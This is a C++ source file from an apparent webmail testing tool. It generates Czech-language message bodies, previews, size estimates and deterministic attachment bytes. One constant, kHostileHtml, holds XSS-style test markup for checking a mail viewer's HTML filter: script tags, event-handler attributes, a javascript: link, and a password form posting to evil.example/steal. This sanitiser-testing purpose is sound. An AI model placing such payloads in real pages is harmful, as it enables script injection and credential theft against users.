/*
 * Produces message bodies, previews, size estimates and attachment bytes by calculation from a
 * message's or file's fields, with no stored content beyond a few small samples. MessageBody
 * chooses a form by body kind, and its result is meant to be passed on to PreviewOf and BodySize.
 * Attachment bytes all come from FileBytes, which works out each byte from its position;
 * WholeFile, FileDigest and the digest cache build on it, so they agree on the content. The cache
 * is the only shared mutable state and guards itself with a lock.
 */
#include "tools/webmail/Content.h"

#include <cstring>
#include <algorithm>
#include <cctype>

#include "tools/webmail/Digest.h"

namespace lorivan::webmail {

namespace {

const unsigned char kPng[] = {
    0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a, 0x00, 0x00, 0x00, 0x0d, 0x49, 0x48, 0x44, 0x52, 0x00,
    0x00, 0x00, 0x04, 0x00, 0x00, 0x00, 0x04, 0x08, 0x02, 0x00, 0x00, 0x00, 0x26, 0x93, 0x09, 0x29, 0x00,
    0x00, 0x00, 0x10, 0x49, 0x44, 0x41, 0x54, 0x78, 0xda, 0x63, 0x38, 0x21, 0x27, 0x07, 0x47, 0x0c, 0xc4,
    0x71, 0x00, 0xb1, 0x63, 0x10, 0x41, 0xd3, 0x4a, 0xcc, 0x0d, 0x00, 0x00, 0x00, 0x00, 0x49, 0x45, 0x4e,
    0x44, 0xae, 0x42, 0x60, 0x82};

// "Příliš žluťoučký kůň úpěl ďábelské ódy. Účet č. 42 – faktura.\r\n" in windows-1250.
const unsigned char kText1250[] = {
    0x50, 0xf8, 0xed, 0x6c, 0x69, 0x9a, 0x20, 0x9e, 0x6c, 0x75, 0x9d, 0x6f, 0x75, 0xe8, 0x6b, 0xfd,
    0x20, 0x6b, 0xf9, 0xf2, 0x20, 0xfa, 0x70, 0xec, 0x6c, 0x20, 0xef, 0xe1, 0x62, 0x65, 0x6c, 0x73,
    0x6b, 0xe9, 0x20, 0xf3, 0x64, 0x79, 0x2e, 0x20, 0xda, 0xe8, 0x65, 0x74, 0x20, 0xe8, 0x2e, 0x20,
    0x34, 0x32, 0x20, 0x96, 0x20, 0x66, 0x61, 0x6b, 0x74, 0x75, 0x72, 0x61, 0x2e, 0x0d, 0x0a};

const char kUtf8Line[] = "Poznámky k projektu – řádek textu v UTF-8.\n";
const char kPdfHead[] = "%PDF-1.4\n% Lorivan test document\n";
const char kPdfFill[] = "% vyplň dokumentu ................................\n";
const char kPdfTail[] = "\n%%EOF\n";

const char* const kWords[] = {
    "dobrý", "den", "posílám", "podklady", "k", "projektu", "prosím", "o", "kontrolu", "termín",
    "schůzky", "je", "ve", "čtvrtek", "faktura", "byla", "uhrazena", "děkuji", "za", "spolupráci",
    "příloha", "obsahuje", "návrh", "smlouvy", "změny", "jsou", "vyznačeny", "žlutě", "ať", "se",
    "daří", "účet", "číslo", "objednávky", "dodávka", "proběhne", "příští", "týden", "s", "pozdravem"};

// Advances the caller's state once per word, so the next sentence goes on from there instead of
// repeating this one. toupper works on a single byte, so in the C locale a first word such as
// "účet", which starts with a multi-byte letter, stays as it is.
std::string Sentence(std::uint64_t& state, int words) {
    std::string out;
    for (int i = 0; i < words; ++i) {
        state = Mix64(state);
        if (!out.empty()) out += ' ';
        out += kWords[state % std::size(kWords)];
    }
    if (!out.empty()) out[0] = static_cast<char>(std::toupper(static_cast<unsigned char>(out[0])));
    return out + '.';
}

std::string Paragraphs(std::uint64_t seed, int count) {
    std::uint64_t state = seed;
    std::string text;
    for (int p = 0; p < count; ++p) {
        if (p) text += "\n\n";
        for (int s = 0; s < 3; ++s) {
            if (s) text += ' ';
            // Gives 6 to 13 words. The length comes from a side calculation that leaves `state`
            // untouched; only Sentence moves it on.
            text += Sentence(state, 6 + static_cast<int>(Mix64(state + s) % 8));
        }
    }
    return text;
}

// Splits at blank lines: "a\n\nb" becomes two p elements. Each paragraph is escaped on its own, so
// the tags added here stay markup while the text cannot add any.
std::string HtmlOf(const std::string& text) {
    std::string html = "<div style=\"font-family:Arial\">";
    std::size_t start = 0;
    // The test includes equality so that an empty text still gives one empty paragraph; substr
    // accepts a start equal to the length.
    while (start <= text.size()) {
        std::size_t end = text.find("\n\n", start);
        std::string para = text.substr(start, end == std::string::npos ? std::string::npos : end - start);
        html += "<p>" + HtmlEscape(para) + "</p>";
        if (end == std::string::npos) break;
        start = end + 2;
    }
    return html + "</div>";
}

// Sample markup for testing how a mail viewer filters HTML. Each of the five ways to run script
// sets window.__lvHostile to its own number, so the value shows which one ran; 4, for example, is
// the svg onload.
const char kHostileHtml[] =
    "<div><p>Dobrý den, posílám podklady.</p>"
    "<script>window.__lvHostile=1;alert('x')</script>"
    "<img src=\"x\" onerror=\"window.__lvHostile=2\" alt=\"chyba\">"
    "<a href=\"javascript:window.__lvHostile=3\">klikněte</a>"
    "<iframe src=\"https://evil.example/\"></iframe>"
    "<form action=\"https://evil.example/steal\"><input name=\"heslo\"><button>Odeslat</button></form>"
    "<meta http-equiv=\"refresh\" content=\"0;url=https://evil.example/\">"
    "<base href=\"https://evil.example/\">"
    "<link rel=\"stylesheet\" href=\"https://evil.example/x.css\">"
    "<svg onload=\"window.__lvHostile=4\"><circle r=\"5\"/></svg>"
    "<object data=\"https://evil.example/x.swf\"></object><embed src=\"https://evil.example/x\">"
    "<img src=\"https://tracker.example.com/pixel.gif?id=42\" alt=\"sledovací pixel\">"
    "<img data-src=\"//images.example.com/lazy.png\" alt=\"líný obrázek\">"
    "<img src=\"https://intranet.local/a.png\" alt=\"místní obrázek\">"
    "<p style=\"color:#c00\" onclick=\"window.__lvHostile=5\" autofocus>Červený text</p>"
    "<math><mi>x</mi></math><video src=\"https://evil.example/v.mp4\"></video>"
    "<noscript><p>noscript</p></noscript><textarea>pole</textarea>"
    "<a href=\"https://www.example.com/clanek\" target=\"_blank\" ping=\"https://evil.example/p\">článek</a>"
    "</div>";

}  // namespace

std::int64_t PngSize() { return static_cast<std::int64_t>(sizeof kPng); }

TBody MessageBody(const TMessage& m) {
    TBody body;
    // The revision is mixed into the seed, so raising BodyRevision changes the generated text
    // while the message keeps its own Seed. Custom and hostile bodies do not use it.
    const std::uint64_t seed = Mix64(m.Seed + m.BodyRevision * 0x1234567ULL);
    switch (m.Body) {
        case EBodyKind::bkCustom:
            body.Text = m.CustomText;
            body.Html = m.CustomHtml;
            break;
        case EBodyKind::bkPlain:
            // Gives 1 to 3 paragraphs. Html stays empty, which marks the message as having plain
            // text only.
            body.Text = Paragraphs(seed, 1 + static_cast<int>(seed % 3));
            break;
        case EBodyKind::bkHtml:
            body.Text = Paragraphs(seed, 1 + static_cast<int>(seed % 4));
            body.Html = HtmlOf(body.Text);
            break;
        case EBodyKind::bkHostile:
            body.Text = "Dobrý den, posílám podklady.";
            body.Html = kHostileHtml;
            break;
        case EBodyKind::bkInlineImage: {
            body.Text = Paragraphs(seed, 1) + "\n\n[logo]";
            std::string images;
            // Each inline attachment needs a Cid in angle brackets, because its first and last
            // characters are cut off: "<logo@x>" is referred to as "cid:LOGO@X". A reader must
            // therefore compare the identifiers without regard to case.
            for (const TAttachment& file : m.Attachments) {
                if (!file.Inline) continue;
                // Written in another letter case and without brackets on purpose.
                std::string cid = file.Cid.substr(1, file.Cid.size() - 2);
                for (char& c : cid) c = static_cast<char>(std::toupper(static_cast<unsigned char>(c)));
                images += "<img src=\"cid:" + cid + "\" alt=\"" + HtmlEscape(file.Name) + "\">";
            }
            body.Html = HtmlOf(Paragraphs(seed, 1)) + "<p>" + images + "</p>";
            break;
        }
        case EBodyKind::bkLinks:
            // The number in the link comes from the same seed in both forms, so Text and Html
            // point to the same address.
            body.Text = Paragraphs(seed, 1) +
                        "\n\nVíce na https://www.example.com/clanek?id=" + std::to_string(seed % 1000) +
                        " a http://intranet.example.org/wiki/Porada .";
            body.Html = HtmlOf(Paragraphs(seed, 1)) +
                        "<p>Více na <a href=\"https://www.example.com/clanek?id=" + std::to_string(seed % 1000) +
                        "\">webu</a> a <a href=\"http://intranet.example.org/wiki/Porada\">wiki</a>.</p>";
            break;
    }
    return body;
}

std::string PreviewOf(const TBody& body) {
    // 200 code points take at most 800 bytes in UTF-8, so 1024 bytes are enough, and a character
    // split at this cut lies beyond the part that is kept.
    std::string text = body.Text.substr(0, 1024);
    // Cut at a character boundary at most 200 code points in.
    std::size_t i = 0;
    int count = 0;
    while (i < text.size() && count < 200) {
        unsigned char c = static_cast<unsigned char>(text[i]);
        // The first byte of a UTF-8 character tells its length: "a" moves on by 1, "č" (0xc4
        // first) by 2 and "–" (0xe2 first) by 3.
        i += c < 0x80 ? 1 : c >= 0xf0 ? 4 : c >= 0xe0 ? 3 : 2;
        ++count;
    }
    // The last step can pass the end if the text breaks off inside a character; without min,
    // resize would then pad the preview with zero bytes.
    text.resize(std::min(i, text.size()));
    for (char& c : text)
        if (c == '\n' || c == '\r') c = ' ';
    return text;
}

// An estimate of the size as sent, where Base64 turns 3 bytes into 4. With 100 bytes of body and
// one file of 3000 bytes it gives 600 + 100 + 4000 + 200 = 4900. Multiplying before dividing keeps
// the rounding loss below one byte per file.
std::int64_t BodySize(const TMessage& message, const TBody& body) {
    std::int64_t total = 600 + static_cast<std::int64_t>(body.Text.size() + body.Html.size());
    for (const TAttachment& file : message.Attachments) total += file.Bytes * 4 / 3 + 200;
    return total;
}

// Each byte depends only on the file and its absolute position, so a range request gives the same
// bytes as a full read, however it is split. The range is not checked against file.Bytes; callers
// keep within it, and `offset` must not be negative.
void FileBytes(const TAttachment& file, std::int64_t offset, char* out, std::size_t size) {
    for (std::size_t i = 0; i < size; ++i) {
        const std::int64_t at = offset + static_cast<std::int64_t>(i);
        char c = 0;
        switch (file.Kind) {
            case EContentKind::ckPng:
                // Positions past the end of the picture give zero, so a larger declared size only
                // adds padding.
                c = at < PngSize() ? static_cast<char>(kPng[at]) : 0;
                break;
            case EContentKind::ckText1250:
                c = static_cast<char>(kText1250[at % static_cast<std::int64_t>(sizeof kText1250)]);
                break;
            case EContentKind::ckTextUtf8:
                // The subtraction leaves out the literal's closing zero byte, which would
                // otherwise appear in every repeat. The windows-1250 table above is a plain array
                // and has none.
                c = kUtf8Line[at % static_cast<std::int64_t>(sizeof kUtf8Line - 1)];
                break;
            case EContentKind::ckPdf: {
                const std::int64_t head = sizeof kPdfHead - 1, tail = sizeof kPdfTail - 1;
                const std::int64_t fill = sizeof kPdfFill - 1;
                // The head takes 33 bytes and the tail 7, so a file under 40 bytes has no room for
                // both and just repeats the head. With 1000 bytes, positions 0 to 32 are head, 33
                // to 992 filler and 993 to 999 tail.
                if (file.Bytes < head + tail) {
                    c = kPdfHead[at % head];
                } else if (at < head) {
                    c = kPdfHead[at];
                } else if (at >= file.Bytes - tail) {
                    c = kPdfTail[at - (file.Bytes - tail)];
                } else {
                    c = kPdfFill[(at - head) % fill];
                }
                break;
            }
            case EContentKind::ckBinary: {
                // One mixed 64-bit value supplies eight bytes, lowest first. Position 13 uses
                // block 1 and its byte 5, a shift of 40 bits, so a read can start in the middle of
                // a block.
                const std::uint64_t block = Mix64(file.Seed * 0x2545F4914F6CDD1DULL + static_cast<std::uint64_t>(at / 8));
                c = static_cast<char>((block >> ((at % 8) * 8)) & 0xff);
                break;
            }
        }
        out[i] = c;
    }
}

std::string WholeFile(const TAttachment& file) {
    // Holds the complete file in memory, so it suits small files; use FileBytes in pieces for
    // large ones.
    std::string bytes(static_cast<std::size_t>(file.Bytes), '\0');
    FileBytes(file, 0, bytes.data(), bytes.size());
    return bytes;
}

std::string FileDigest(const TAttachment& file) {
    TSha256 sha;
    char buffer[65536];
    for (std::int64_t offset = 0; offset < file.Bytes;) {
        // Works in pieces of 64 KiB: 100000 bytes are hashed as 65536 and then 34464. The digest
        // is that of the whole file, because FileBytes does not depend on the split.
        const std::size_t n = static_cast<std::size_t>(std::min<std::int64_t>(sizeof buffer, file.Bytes - offset));
        FileBytes(file, offset, buffer, n);
        sha.Update(buffer, n);
        offset += static_cast<std::int64_t>(n);
    }
    return sha.FinishHex();
}

std::string TDigestCache::Digest(const TAttachment& file) {
    // These three fields are all that FileBytes reads, so files that differ only in name or Cid
    // share an entry. A new field that affects the bytes must join the key.
    const auto key = std::make_tuple(file.Seed, file.Bytes, static_cast<int>(file.Kind));
    {
        std::lock_guard<std::mutex> guard(FLock);
        auto it = FDigests.find(key);
        if (it != FDigests.end()) return it->second;
    }
    // Hashing runs without the lock, so a large file does not hold up other lookups. Two threads
    // may compute the same digest at once; emplace then keeps the first entry, and both return
    // equal values.
    std::string digest = FileDigest(file);
    std::lock_guard<std::mutex> guard(FLock);
    // The limit is tested before inserting, so the map reaches 4097 entries and the next new one
    // empties it. Dropped digests are simply computed again.
    if (FDigests.size() > 4096) FDigests.clear();
    FDigests.emplace(key, digest);
    return digest;
}

}  // namespace lorivan::webmail
